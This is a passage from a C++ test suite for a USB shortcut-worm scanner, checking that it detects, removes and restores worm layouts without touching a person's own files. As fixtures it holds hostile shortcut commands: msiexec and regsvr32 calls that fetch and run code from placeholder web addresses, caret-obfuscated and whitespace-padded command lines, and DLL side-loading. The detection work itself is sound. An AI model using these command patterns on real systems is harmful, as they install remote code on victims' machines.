    // lists name what must go, what must be shown and what must stay hidden as it was.
    struct Case {
        const char* what;
        std::function<void(FakeSystem&)> lay;
        bool worm;
        std::vector<std::string> gone;        // must have gone from e:
        std::vector<std::string> shown;       // must exist, without hidden and system
        std::vector<std::string> stillHidden; // must exist, hidden as they were
    };
    const Case cases[] = {
        {"a portable program's launcher shortcut",
         [&](FakeSystem& s) {
             s.AddFile("e:\\PortableApps\\Editor\\Editor.exe", "program");
             s.AddFile("e:\\PortableApps\\Editor\\Data\\settings.ini", "settings", kAttrHidden);
             s.AddFile("e:\\Editor.lnk", lnk({.localPath = "e:\\PortableApps\\Editor\\Editor.exe",
                                              .arguments = "-portable Data\\settings.ini"}));
             s.AddFile("e:\\Start.lnk", lnk({.localPath = kCmd, .arguments = "/c start PortableApps\\Editor\\Editor.exe"}));
         },
         false, {}, {}, {}},
        {"a shortcut to a visible script",
         [&](FakeSystem& s) {
             s.AddFile("e:\\backup.vbs", "script");
             s.AddFile("e:\\tools\\sync.bat", "script");
             s.AddFile("e:\\Backup.lnk", lnk({.localPath = wscript, .arguments = "e:\\backup.vbs"}));
             s.AddFile("e:\\Sync.lnk", lnk({.relativePath = ".\\tools\\sync.bat"}));
         },
         false, {}, {}, {}},
        {"a folder hidden on purpose",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Private\\diary.txt", "diary");
             s.AddFolder("e:\\Private", kHiddenSystem);
             s.AddFile("e:\\notes.txt", "notes");
         },
         false, {}, {}, {}},
        {"desktop.ini and its icon",
         [&](FakeSystem& s) {
             s.AddFile("e:\\desktop.ini", "[.ShellClassInfo]", kHiddenSystem);
             s.AddFile("e:\\stick.ico", "icon", kAttrHidden);
             s.AddFile("e:\\Stick.lnk", lnk({.localPath = "e:\\stick.ico"}));
         },
         false, {}, {}, {}},
        {"a shortcut to a document on the stick",
         [&](FakeSystem& s) {
             s.AddFile("e:\\docs\\report.docx", "report");
             s.AddFile("e:\\Report.lnk", lnk({.localPath = "e:\\docs\\report.docx"}));
             s.AddFile("e:\\Open.lnk", lnk({.localPath = kCmd, .arguments = "/c start docs\\report.docx"}));
         },
         false, {}, {}, {}},
        {"a shortcut to a program on C:",
         [&](FakeSystem& s) {
             s.AddFile("c:\\Program Files\\Editor\\editor.exe", "program");
             s.AddFile("e:\\todo.txt", "todo", kAttrHidden);
             s.AddFile("e:\\todo.txt.lnk", lnk({.localPath = "c:\\Program Files\\Editor\\editor.exe",
                                                .arguments = "e:\\todo.txt"}));
         },
         false, {}, {}, {}},
        {"the classic: a hidden folder, a hidden script, a shortcut in its place",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Photos\\a.jpg", "jpg");
             s.AddFolder("e:\\Photos", kHiddenSystem);
             s.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
             s.AddFile("e:\\Photos.lnk", lnk({.localPath = kCmd, .arguments = "/c start x.vbs&start explorer Photos"}));
         },
         true, {"e:\\Photos.lnk", "e:\\x.vbs"}, {"e:\\Photos"}, {}},
        {"a blank-named folder holding the items and a visible payload",
         [&](FakeSystem& s) {
             s.AddFile("e:\\" + kBlank + "\\Music\\song.mp3", "mp3");
             s.AddFile("e:\\" + kBlank + "\\run.js", "payload");
             s.AddFile("e:\\Music.lnk", lnk({.localPath = wscript, .arguments = "\"" + kBlank + "\\run.js\" Music"}));
         },
         true, {"e:\\Music.lnk", "e:\\" + kBlank}, {"e:\\Music", "e:\\Music\\song.mp3"}, {}},
        {"a visible shortcut and payload beside a hidden blank-named folder",
         [&](FakeSystem& s) {
             s.AddFile("e:\\" + kBlank + "\\old.txt", "old");
             s.AddFolder("e:\\" + kBlank, kHiddenSystem);
             s.AddFile("e:\\go.bat", "payload");
             s.AddFile("e:\\USB Drive.lnk", lnk({.localPath = kCmd, .arguments = "/c go.bat"}));
         },
         true, {"e:\\USB Drive.lnk", "e:\\go.bat", "e:\\" + kBlank}, {"e:\\old.txt"}, {}},
        {"a program in a hidden folder, standing for nothing",
         [&](FakeSystem& s) {
             s.AddFile("e:\\RECYCLED\\sub\\w.exe", "payload");
             s.AddFolder("e:\\RECYCLED", kHiddenSystem);
             s.AddFile("e:\\Open.lnk", lnk({.localPath = "e:\\RECYCLED\\sub\\w.exe"}));
         },
         true, {"e:\\Open.lnk", "e:\\RECYCLED\\sub\\w.exe"}, {}, {"e:\\RECYCLED"}},
        {"a worm beside a folder hidden on purpose and desktop.ini",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Private\\diary.txt", "diary");
             s.AddFolder("e:\\Private", kHiddenSystem);
             s.AddFile("e:\\desktop.ini", "[.ShellClassInfo]", kHiddenSystem);
             s.AddFile("e:\\thesis.docx", "thesis", kHiddenSystem);
             s.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
             s.AddFile("e:\\thesis.docx.lnk",
                       lnk({.localPath = kCmd, .arguments = "/c start x.vbs & rem Private\\diary.txt & start thesis.docx"}));
         },
         true, {"e:\\thesis.docx.lnk", "e:\\x.vbs"}, {"e:\\thesis.docx"},
         {"e:\\Private", "e:\\desktop.ini"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        FakeSystem system;
        ProgramState state;
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('e', kDriveRemovable);
        c.lay(system);
        // Taken before the scan, to compare a person's layout byte for byte afterwards.
        const auto before = Snapshot(system, "e:\\");
        // c:\Program Files is snapshotted as well, so a repair that reaches off the stick would
        // show.
        const auto drive = Snapshot(system, "c:\\Program Files");
        std::map<std::string, std::uint32_t> hiddenBefore;
        // Whole attribute values are kept, so the check below catches any bit that changed, not
        // only the hidden bit.
        for (const std::string& path : c.stillHidden) hiddenBefore[path] = system.AttributesOf(path);
        Lines events;
        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true}, &events);
        EXPECT_EQ(Snapshot(system, "c:\\Program Files"), drive);
        // A person's layout must give no line, no change on e: and no journal file.
        if (!c.worm) {
            EXPECT_EQ(events.lines, std::vector<std::string>{});
            EXPECT_EQ(Snapshot(system, "e:\\"), before);
            EXPECT_FALSE(system.Exists(JournalPath(state.backupRoot)));
            continue;
        }
        ASSERT_FALSE(events.lines.empty());
        // rfind from position 0 can only match at the start, so the first line must be the find of
        // a worm shortcut.
        EXPECT_EQ(events.lines[0].rfind("Shortcut Worm Found : ", 0), 0u) << events.lines[0];
        for (const std::string& path : c.gone) EXPECT_FALSE(system.Exists(path)) << path;
        for (const std::string& path : c.shown) {
            EXPECT_TRUE(system.Exists(path)) << path;
            EXPECT_EQ(system.AttributesOf(path) & kHiddenSystem, 0u) << path;
        }
        for (const std::string& path : c.stillHidden) {
            EXPECT_EQ(system.AttributesOf(path), hiddenBefore[path]) << path;
            // Whatever else it kept, each of these must still be hidden.
            EXPECT_NE(system.AttributesOf(path) & kAttrHidden, 0u) << path;
        }
    }
}

// A worm's stick that leads the program into C: through links, each laid
// both as Windows shows a link and as Wine does (no reparse-point
// attribute): the blank folder, a payload's folder, the shortcut itself
// and an item of the blank folder. Nothing on C: changes, the line names
// the path, and the link stays.
TEST(ShortcutDriveRule, NothingOnCChangesThroughALinkOnTheStick) {
    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
    struct Case {
        const char* what;
        // lay gets the shown flag. With true the link is laid as Windows shows one; with false it
        // has no reparse-point attribute.
        std::function<void(FakeSystem&, bool)> lay;
        std::vector<std::string> notFollowed;
        std::vector<std::string> gone; // what of the stick's own still goes
    };
    const Case cases[] = {
        {"the blank-named folder leads into the user's documents",
         [&](FakeSystem& s, bool shown) {
             s.AddLink("e:\\" + kBlank, "c:\\Users\\me\\Documents", shown);
             s.AddFile("e:\\thesis.docx.lnk", BuildShellLink({.localPath = wscript, .arguments = "\"" + kBlank + "\\run.js\"", .unicode = true}));
         },
         {"Link Not Followed : e:\\" + kBlank + "\\run.js", "Link Not Followed : e:\\" + kBlank + "\\"},
         {"e:\\thesis.docx.lnk"}},
        {"a payload's folder leads into the user's documents",
         [&](FakeSystem& s, bool shown) {
             s.AddFile("e:\\Photos\\a.jpg", "jpg");
             s.AddFolder("e:\\Photos", kHiddenSystem);
             s.AddLink("e:\\d", "c:\\Users\\me\\Documents", shown);
             s.AddFile("e:\\Photos.lnk", BuildShellLink({.localPath = kCmd, .arguments = "/c start d\\run.js & start d\\thesis.docx"}));
         },
         {"Link Not Followed : e:\\d\\run.js"}, {"e:\\Photos.lnk"}},
        {"the shortcut itself leads to a file of C:",
         [&](FakeSystem& s, bool shown) {
             s.AddFile("e:\\Photos\\a.jpg", "jpg");
             s.AddFolder("e:\\Photos", kHiddenSystem);
             s.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
             s.AddFile("c:\\Users\\me\\Documents\\Photos.lnk",
                       BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs"}));
             s.AddLink("e:\\Photos.lnk", "c:\\Users\\me\\Documents\\Photos.lnk", shown);
         },
         {"Link Not Followed : e:\\Photos.lnk"}, {"e:\\x.vbs"}},
        {"an item of the blank-named folder leads into C:",
         [&](FakeSystem& s, bool shown) {
             s.AddFile("e:\\" + kBlank + "\\run.js", "payload", kAttrHidden);
             s.AddLink("e:\\" + kBlank + "\\Documents", "c:\\Users\\me\\Documents", shown);
             s.AddFile("e:\\Documents.lnk", BuildShellLink({.localPath = wscript, .arguments = "\"" + kBlank + "\\run.js\"", .unicode = true}));
         },
         {"Link Not Followed : e:\\" + kBlank + "\\Documents"}, {"e:\\Documents.lnk", "e:\\" + kBlank + "\\run.js"}},
    };
    // Each layout is tried both ways, eight runs in all.
    for (const Case& c : cases)
        for (const bool shown : {true, false}) {
            SCOPED_TRACE(std::string(c.what) + (shown ? ", shown" : ", as Wine shows it"));
            FakeSystem system;
            ProgramState state;
            state.programPath = system.ProgramPath();
            state.backupRoot = BackupRootFor(state.programPath);
            CreateBackupTree(system, state.backupRoot);
            system.AddDrive('e', kDriveRemovable);
            // Hidden files on C: that a scan following a link there would unhide or take for
            // payloads.
            system.AddFile("c:\\Users\\me\\Documents\\thesis.docx", "the user's thesis", kAttrHidden);
            system.AddFile("c:\\Users\\me\\Documents\\run.js", "the user's script", kAttrHidden);
            c.lay(system, shown);
            const auto documents = Snapshot(system, "c:\\Users");
            Lines events;
            ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true},
                              &events);
            // Nothing under c:\Users may change, attributes and contents included.
            EXPECT_EQ(Snapshot(system, "c:\\Users"), documents);
            // Each expected line must appear somewhere among the others, and the whole list is
            // printed if it doesn't.
            for (const std::string& line : c.notFollowed)
                EXPECT_NE(std::find(events.lines.begin(), events.lines.end(), line), events.lines.end())
                    << line << "\n" << ::testing::PrintToString(events.lines);
            // The stick's own worm files still go.
            for (const std::string& path : c.gone) EXPECT_FALSE(system.Exists(path)) << path;
            // No line may name a path on C:, including a link's target.
            for (const std::string& line : events.lines)
                EXPECT_EQ(line.find("c:\\"), std::string::npos) << line;
        }
}

// The rule's cost: one check per path acted on, none per item listed.
TEST_F(ShortcutWorm, TheDriveRuleIsAskedOncePerActOnANeverForTheListing) {
    // 2000 more files in the root, so a rule asked per listed item would show in the count.
    for (int i = 0; i < 2000; ++i) system.AddFile("e:\\file" + std::to_string(i) + ".txt", "x");
    system.ResetCalls();
    Scan({.onlySearch = true});
    // A search acts on nothing, so the rule is never asked.
    EXPECT_EQ(system.Calls(Op::ItemOnDrive), 0);
    system.ResetCalls();
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = false});
    EXPECT_EQ(system.Calls(Op::ItemOnDrive), 4) << "three shortcuts and one payload";
    events.lines.clear();
    system.ResetCalls();
    // The unhiding, once the shortcuts went: Photos is no worm's any more
    // and stays; the hidden blank folder is still the worm's, checked once
    // to move its two items, once each for them, once to remove it.
    Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
    EXPECT_EQ(system.Calls(Op::ItemOnDrive), 4);
    EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, kHiddenSystem);
}

} // namespace
} // namespace rs

namespace rs {
namespace {

// Every starter of the table, each telling its payload its own way, and
// the interpreter's line read as it reads it; drive h: holds the files in
// plain view.
TEST(StarterTable, EachStarterNamesItsPayloadItsOwnWay) {
    // Every starter is in System32 unless a case gives its own path.
    const std::string sys = "C:\\Windows\\System32\\";
    struct Case {
        const char* what;
        LinkParts parts;
        std::vector<std::string> payloads;
        std::vector<std::string> remote;
    };
    // Builds a link whose local path is the named program in System32.
    const auto run = [&](const std::string& program, const std::string& arguments) {
        return LinkParts{.localPath = sys + program, .arguments = arguments};
    };
    // remote holds the web addresses or shares a case hands to a starter, spelt as in the
    // arguments. A case with neither payloads nor remote must not be a worm.
    const Case cases[] = {
        {"msiexec /i", run("msiexec.exe", "/i x.msi /quiet"), {"h:\\x.msi"}, {}},
        {"msiexec /q and a package", run("msiexec.exe", "/q x.msi"), {"h:\\x.msi"}, {}},
        {"msiexec with the switch glued to a URL", run("msiexec.exe", "-Q -IHTTP://sh.rt/a7"), {},
         {"HTTP://sh.rt/a7"}},
        {"msiexec's properties are no package", run("msiexec.exe", "/package x.msi REBOOT=0 /qn"), {"h:\\x.msi"}, {}},
        {"regsvr32 /i: and the library", run("regsvr32.exe", "/s /n /u /i:x.sct lib.dll"), {"h:\\x.sct", "h:\\lib.dll"}, {}},
        {"regsvr32 /i: a URL", run("regsvr32.exe", "/s /i:https://sh.rt/x scrobj.dll"), {}, {"https://sh.rt/x"}},
        {"forfiles /c", run("forfiles.exe", "/p . /m notes.txt /c \"cmd /c start x.vbs\""), {"h:\\x.vbs"}, {}},
        {"pcalua -a", run("pcalua.exe", "-a z.exe -c thesis.docx"), {"h:\\z.exe", "h:\\lib.dll"}, {}},
        {"rundll32 x,Entry", run("rundll32.exe", "lib.dll,DllRegisterServer"), {"h:\\lib.dll"}, {}},
        {"javaw -jar", run("javaw.exe", "-Xmx64m -jar app.jar"), {"h:\\app.jar"}, {}},
        {"a Java runtime of its own path", {.localPath = "C:\\Program Files\\Java\\bin\\java.exe",
                                            .arguments = "-cp app.jar Main"}, {"h:\\app.jar"}, {}},
        {"conhost", run("conhost.exe", "--headless cmd /c y.bat"), {"h:\\y.bat"}, {}},
        {"odbcconf REGSVR", run("odbcconf.exe", "/a {REGSVR lib.dll}"), {"h:\\lib.dll"}, {}},
        {"odbcconf response file", run("odbcconf.exe", "-f resp.rsp"), {"h:\\resp.rsp"}, {}},
        {"control", run("control.exe", "lib.cpl"), {"h:\\lib.cpl"}, {}},
        {"hh", {.localPath = "C:\\Windows\\hh.exe", .arguments = "help.chm"}, {"h:\\help.chm"}, {}},
        {"explorer", {.localPath = "C:\\Windows\\explorer.exe", .arguments = "z.exe"}, {"h:\\z.exe", "h:\\lib.dll"}, {}},
        {"explorer opens a document, runs nothing", {.localPath = "C:\\Windows\\explorer.exe", .arguments = "thesis.docx"},
         {}, {}},
        {"pwsh", {.localPath = "C:\\Program Files\\PowerShell\\7\\pwsh.exe", .arguments = "-File s.ps1"}, {"h:\\s.ps1"}, {}},
        {"carets and case", run("cmd.exe", "/C S^T^a^r^T x^.v^bs & C^A^LL \"y.bat\""), {"h:\\x.vbs", "h:\\y.bat"}, {}},
        {"the usual variables in the line",
         run("cmd.exe", "/c %ComSpec% /c x.vbs & %SYSTEMROOT%\\System32\\wscript.exe notes.txt & %windir%\\y.bat"),
         {"h:\\x.vbs", "h:\\notes.txt"}, {}},
        {"an unknown variable leads off the drive", run("cmd.exe", "/c %appdata%\\x.vbs"), {}, {}},
        {"the separators", run("cmd.exe", "/r x.vbs||y.bat&&w.js|s.ps1"),
         {"h:\\x.vbs", "h:\\y.bat", "h:\\w.js", "h:\\s.ps1"}, {}},
        {"the interpreter by its variable alone", {.expandable = "%ComSpec%", .arguments = "/c start x.vbs"},
         {"h:\\x.vbs"}, {}},
        {"the msiexec family's line",
         run("cmd.exe", "/RS<y.bat & start /b msiexec /q /i \\\\sh.rt\\pkg & start explorer Docs"), {},
         {"\\\\sh.rt\\pkg"}},
        {"a script host runs any file as a script", run("wscript.exe", "//E:JScript trash.dll"), {"h:\\trash.dll"}, {}},
    };
    // Every file is hidden and system, and the hidden folder Docs is there for Docs.lnk to stand
    // for.
    FakeSystem system;
    system.AddDrive('h', kDriveRemovable);
    for (const char* file : {"h:\\x.vbs", "h:\\y.bat", "h:\\z.exe", "h:\\s.ps1", "h:\\w.js", "h:\\thesis.docx",
                             "h:\\notes.txt", "h:\\lib.dll", "h:\\x.msi", "h:\\x.sct", "h:\\app.jar", "h:\\resp.rsp",
                             "h:\\lib.cpl", "h:\\help.chm", "h:\\trash.dll"})
        system.AddFile(file, "content", kHiddenSystem);
    system.AddFolder("h:\\Docs", kHiddenSystem);
    const RootView view = ViewRoot(system, "h:\\");
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const auto link = ParseShellLink(BuildShellLink(c.parts), Ansi(system));
        ASSERT_TRUE(link.has_value());
        const auto worm = JudgeShortcut(system, view, "Docs.lnk", *link);
        // With neither a payload nor a remote address, the shortcut must not be judged a worm.
        if (c.payloads.empty() && c.remote.empty()) {
            EXPECT_FALSE(worm.has_value());
            continue;
        }
        ASSERT_TRUE(worm.has_value());
        // trash.dll is side-loaded beside z.exe only when a program runs.
        std::vector<std::string> payloads = worm->payloads;
        // Removed only where the case doesn't list it itself, so the script-host case that names
        // trash.dll still checks it.
        std::erase_if(payloads, [&](const std::string& p) {
            return p == "h:\\trash.dll" && std::find(c.payloads.begin(), c.payloads.end(), p) == c.payloads.end();
        });
        EXPECT_EQ(payloads, c.payloads);
        EXPECT_EQ(worm->remote, c.remote);
    }
}

// A web address or a share handed to a starter is a worm's mark on a
// removable drive, and makes the shortcut a worm though it runs nothing of
// the drive; on a fixed drive it is a person's own.
TEST(RemoteMark, AWebAddressOrShareOnAStickIsAWormsAndTheShortcutGoes) {
    for (const int type : {kDriveRemovable, kDriveFixed}) {
        SCOPED_TRACE(type);
        FakeSystem system;
        ProgramState state;
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('h', type);
        system.AddFile("h:\\USB Drive.lnk",
                       BuildShellLink({.localPath = kCmd, .arguments = "/c start /b msiexec /q /i http://sh.rt/x7"}));
        system.AddFile("h:\\Share.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\wscript.exe",
                                                        .arguments = "\\\\server\\x.vbs"}));
        Lines events;
        // Only h: is scanned, whatever its type.
        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true, .drive = 'h'},
                          &events);
        const bool stick = type == kDriveRemovable;
        EXPECT_EQ(system.Exists("h:\\USB Drive.lnk"), !stick);
        EXPECT_EQ(system.Exists("h:\\Share.lnk"), !stick);
        // Four lines on a stick, the find then the deletion for each of the two shortcuts. There
        // are none on a fixed drive, where both stay.
        EXPECT_EQ(events.lines.size(), stick ? 4u : 0u);
        if (stick) {
            EXPECT_EQ(events.lines[0], "Shortcut Worm Found : h:\\USB Drive.lnk  - Starts : " + kCmd +
                                           " /c start /b msiexec /q /i http://sh.rt/x7");
            EXPECT_EQ(events.lines[1], "Shortcut Deleted : h:\\USB Drive.lnk");
        }
    }
}

// The shortcut's whole truth: a target only in the environment block, text
// pushed out of sight by whitespace, fields that name different programs.
TEST(ShortcutTruth, EnvironmentTargetsPaddingAndMismatchedFieldsAreJudgedAndSaid) {
    FakeSystem system;
    ProgramState state;
    system.AddDrive('e', kDriveRemovable);
    system.AddFile("e:\\x.vbs", "payload");
    // The target is only in the environment block, and 300 spaces come before the command.
    system.AddFile("e:\\Photos.lnk", BuildShellLink({.expandable = "%ComSpec%",
                                                     .arguments = std::string(300, ' ') + "/c start x.vbs",
                                                     .unicode = true}));
    // The link information names explorer.exe, while the environment block names wscript.exe.
    system.AddFile("e:\\Music.lnk", BuildShellLink({.localPath = "C:\\Windows\\explorer.exe",
                                                    .expandable = "%windir%\\System32\\wscript.exe",
                                                    .arguments = "x.vbs", .unicode = true}));
    // Both fields name cmd.exe, one through a variable and in another case, so there is no
    // mismatch.
    system.AddFile("e:\\Same.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\cmd.exe",
                                                   .expandable = "%SystemRoot%\\system32\\CMD.EXE",
                                                   .arguments = "/c start x.vbs", .unicode = true}));
    // A target of spaces names no program.
    system.AddFile("e:\\Blank.lnk", BuildShellLink({.localPath = "   ", .arguments = "x.vbs"}));
    Lines events;
    ScanShortcutWorms(system, state, {.onlySearch = true, .drive = 'e'}, &events);
    // x.vbs is in plain view: only the padding and the mismatch are marks;
    // the two fields of Same.lnk name one program, and Blank.lnk names none.
    const auto has = [&](const std::string& line) {
        return std::find(events.lines.begin(), events.lines.end(), line) != events.lines.end();
    };
    // Three lines: the two marked shortcuts and the payload once.
    EXPECT_EQ(events.lines.size(), 3u);
    // The %ComSpec% target shows expanded to cmd.exe, and the 300 spaces don't show.
    EXPECT_TRUE(has("Shortcut Worm Found : e:\\Photos.lnk  - Starts : C:\\Windows\\System32\\cmd.exe "
                    "/c start x.vbs  - Padded Arguments"));
    // The line starts with the link information's program, explorer.exe, and ends with the mark.
    EXPECT_TRUE(has("Shortcut Worm Found : e:\\Music.lnk  - Starts : C:\\Windows\\explorer.exe x.vbs"
                    "  - Target Mismatch"));
    EXPECT_TRUE(has("Payload Found : e:\\x.vbs" + Words(system.Contents("e:\\x.vbs"))));
}

TEST(ShortcutTruth, PaddingIsTextPushedPastWhatTheShellShows) {
    struct Case {
        std::string arguments;
        bool padded;
    };
    // The cases sit on either side of the edge: two blanks against one after the same 258 letters,
    // text behind blanks against blanks alone, and whitespace of mixed kinds.
    const Case cases[] = {
        {std::string(258, 'x') + "  y", true},
        {std::string(258, 'x') + " y", false},    // one blank is no padding
        {std::string(100, ' ') + "y", false},     // in sight
        {std::string(65530, ' ') + "/c x", true}, // 64 KB of it
        {std::string(250, ' ') + "\r\n\t\r\n" + std::string(20, '\n') + "x", true},
        {std::string(400, 'x'), false},
        {std::string(300, ' '), false}, // nothing behind it
    };
    for (const Case& c : cases) EXPECT_EQ(PaddedArguments(c.arguments), c.padded) << c.arguments.size();
}

// The families of the public write-ups, each laid out on e: as it leaves
// a stick: each is found by "Only Search" without a change, undone by the
// repair, and every removal, move and attribute change comes back through
// the restore page.
TEST(WormFamilies, EachIsFoundRepairedAndRestorable) {
    const std::string nbsp = "\xC2\xA0";
    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
    const auto lnk = [](LinkParts parts) {
        parts.unicode = true;
        return BuildShellLink(parts);
    };
    struct Case {
        const char* what;
        std::function<void(FakeSystem&)> lay;
        std::vector<std::string> found;  // lines "Only Search" must write, among others
        std::vector<std::string> gone;   // gone after the repair
        std::vector<std::string> shown;  // there and visible after it
        std::vector<std::string> stays;  // there, as they were
    };
    // found lists only some of the lines Only Search must write. The hash words are cut off before
    // comparing.
    const Case cases[] = {
        {"the interpreter calling msiexec with a short web address, its commands in a file of the stick",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Docs\\cv.docx", "cv");
             s.AddFolder("e:\\Docs", kHiddenSystem);
             s.AddFile("e:\\qjM.chK", "start /b msiexec /q -IHTTP://sh.rt/a7", kHiddenSystem);
             s.AddFile("e:\\Docs.lnk", lnk({.localPath = kCmd, .arguments = "/RCmD<qjM.chK"}));
             s.AddFile("e:\\USB Drive.lnk", lnk({.expandable = "%ComSpec%",
                                                 .arguments = "/c start /b msiexec /q /i http://sh.rt/a7"}));
         },
         {"Payload Found : e:\\qjM.chK"},
         {"e:\\Docs.lnk", "e:\\USB Drive.lnk", "e:\\qjM.chK"},
         {"e:\\Docs", "e:\\Docs\\cv.docx"},
         {}},
        {"the no-break-space folder and a library side-loaded from a fake Recycle Bin",
         [&](FakeSystem& s) {
             s.AddFile("e:\\" + nbsp + "\\thesis.docx", "thesis");
             s.AddFolder("e:\\" + nbsp, kHiddenSystem);
             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "signed, harmless", kHiddenSystem);
             s.AddFile("e:\\RECYCLER.BIN\\files\\wsc.dll", "the payload", kHiddenSystem);
             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "its data", kHiddenSystem);
             s.AddFile("e:\\RECYCLER.BIN\\files\\readme.txt", "a note");
             s.AddFile("e:\\RECYCLER.BIN\\desktop.ini",
                       "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
             s.AddFolder("e:\\RECYCLER.BIN", kHiddenSystem);
             s.AddFile("e:\\Removable Disk.lnk", lnk({.relativePath = ".\\RECYCLER.BIN\\files\\AvastSvc.exe"}));
         },
         {"Recycle Bin Look-alike : e:\\RECYCLER.BIN", "Payload Found : e:\\RECYCLER.BIN\\files\\wsc.dll"},
         {"e:\\Removable Disk.lnk", "e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "e:\\RECYCLER.BIN\\files\\wsc.dll",
          "e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "e:\\" + nbsp},
         {"e:\\thesis.docx"},
         {"e:\\RECYCLER.BIN\\files\\readme.txt"}},
        {"the clipboard stealer: every document hidden, a same-name shortcut beside it, in sub-folders too",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Report.docx", "report", kHiddenSystem);
             s.AddFile("e:\\Work\\2026\\Plan.xlsx", "plan", kHiddenSystem);
             s.AddFile("e:\\.sys\\clip.js", "stealer", kHiddenSystem);
             s.AddFolder("e:\\.sys", kHiddenSystem);
             s.AddFile("e:\\Report.docx.lnk",
                       lnk({.localPath = wscript, .arguments = "//B //E:JScript \\.sys\\clip.js Report.docx"}));
             s.AddFile("e:\\Work\\2026\\Plan.xlsx.lnk",
                       lnk({.localPath = wscript, .arguments = "//B //E:JScript e:\\.sys\\clip.js Plan.xlsx"}));
         },
         {"Payload Found : e:\\.sys\\clip.js"},
         {"e:\\Report.docx.lnk", "e:\\Work\\2026\\Plan.xlsx.lnk", "e:\\.sys\\clip.js"},
         {"e:\\Report.docx", "e:\\Work\\2026\\Plan.xlsx"},
         {"e:\\.sys"}},
        {"the script worm that drops its shortcuts in sub-folders and hands any file to the host",
         [&](FakeSystem& s) {
             s.AddFile("e:\\Music\\Live\\Set\\track.mp3", "mp3");
             s.AddFolder("e:\\Music\\Live\\Set", kHiddenSystem);
             s.AddFile("e:\\Music\\Live\\trash.dll", "script", kHiddenSystem);
             s.AddFile("e:\\Music\\Live\\Set.lnk",
                       lnk({.localPath = kCmd, .arguments = "/c start wscript /e:VBScript trash.dll & start explorer Set"}));
         },
         {"Payload Found : e:\\Music\\Live\\trash.dll"},
         {"e:\\Music\\Live\\Set.lnk", "e:\\Music\\Live\\trash.dll"},
         {"e:\\Music\\Live\\Set", "e:\\Music\\Live\\Set\\track.mp3"},
         {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        FakeSystem system;
        ProgramState state;
        state.programPath = system.ProgramPath();
        state.backupRoot = BackupRootFor(state.programPath);
        CreateBackupTree(system, state.backupRoot);
        system.AddDrive('e', kDriveRemovable);
        c.lay(system);
        const auto before = Snapshot(system, "e:\\");
        Lines found;
        // Only Search first: the snapshot must not change.
        ScanShortcutWorms(system, state, {.onlySearch = true}, &found);
        EXPECT_EQ(Snapshot(system, "e:\\"), before);
        const auto foundLines = WithoutWords(found.lines);
        for (const std::string& line : c.found)
            EXPECT_NE(std::find(foundLines.begin(), foundLines.end(), line), foundLines.end()) << line;

        Lines repaired;
        // Then the repair, with backup and unhiding.
        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true}, &repaired);
        for (const std::string& path : c.gone) EXPECT_FALSE(system.Exists(path)) << path;
        for (const std::string& path : c.shown) {
            EXPECT_TRUE(system.Exists(path)) << path;
            EXPECT_EQ(system.AttributesOf(path) & kHiddenSystem, 0u) << path;
        }
        for (const std::string& path : c.stays) EXPECT_TRUE(system.Exists(path)) << path;
        // A second Only Search after the repair must find nothing left.
        Lines again;
        ScanShortcutWorms(system, state, {.onlySearch = true}, &again);
        // The message is built only on failure, so front() is reached only when there are lines.
        EXPECT_TRUE(again.lines.empty()) << again.lines.front();

        std::vector<JournalEntry> entries = Journal(system, state.backupRoot);
        std::reverse(entries.begin(), entries.end()); // newest first, as the page lists them
        // Queues a yes as the fake machine's answer, so the restore goes ahead.
        system.answers.push_back(true);
        Lines restored;
        // Every journal entry is restored: removals, moves and attribute changes.
        RestoreFiles(system, state, entries, &restored);
        const std::vector<std::string> paths = system.Tree("e:\\");
        for (const std::string& path : c.gone) {
            if (!IsBlankName(path.substr(3))) {
                EXPECT_NE(std::find(paths.begin(), paths.end(), path), paths.end()) << "not restored: " << path;
            }
        }
    }
}

TEST(RecycleBin, ARealEmptyBinStaysAndLookAlikesAreSaid) {
    FakeSystem system;
    ProgramState state;
    system.AddDrive('e', kDriveRemovable);
    // The real bin: a folder per user, its desktop.ini, a deleted program
    // kept under the bin's own name.
    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\desktop.ini",
                   "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
    // A deleted program kept in the real bin must not be taken for a payload.
    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$RA1B2C3.exe", "deleted by the user");
    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$IA1B2C3.exe", "its record");
    system.AddFolder("e:\\$RECYCLE.BIN", kHiddenSystem);
